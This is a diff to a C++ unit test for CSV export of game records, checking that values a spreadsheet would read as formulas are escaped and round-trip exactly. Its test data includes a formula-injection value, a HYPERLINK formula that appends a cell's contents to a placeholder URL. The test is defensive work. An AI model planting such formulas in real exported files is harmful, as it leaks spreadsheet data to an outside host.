@@ -167,7 +167,7 @@ TEST(CsvForeignFields, AnExportNamesTheFieldsASpreadsheetWouldTakeAsAFormulaOrAN
 }
 
 TEST(CsvForeignFields, TheSpreadsheetSafeFormComesBackExactly) {
-  const std::string games = game_record("03", "1990", "9", "=HYPERLINK(\"http://x/?\"&A1;\"c\")") +
+  const std::string games = game_record("03", "1990", "9", R"(=HYPERLINK("http://x/?"&A1;"c"))") +
                             game_record("3", "1/2", "+8", "'Allo 'Allo") +
                             game_record("4", "1990", "7", "It's") +
                             game_record("4", "1990", "7", "\tTab");
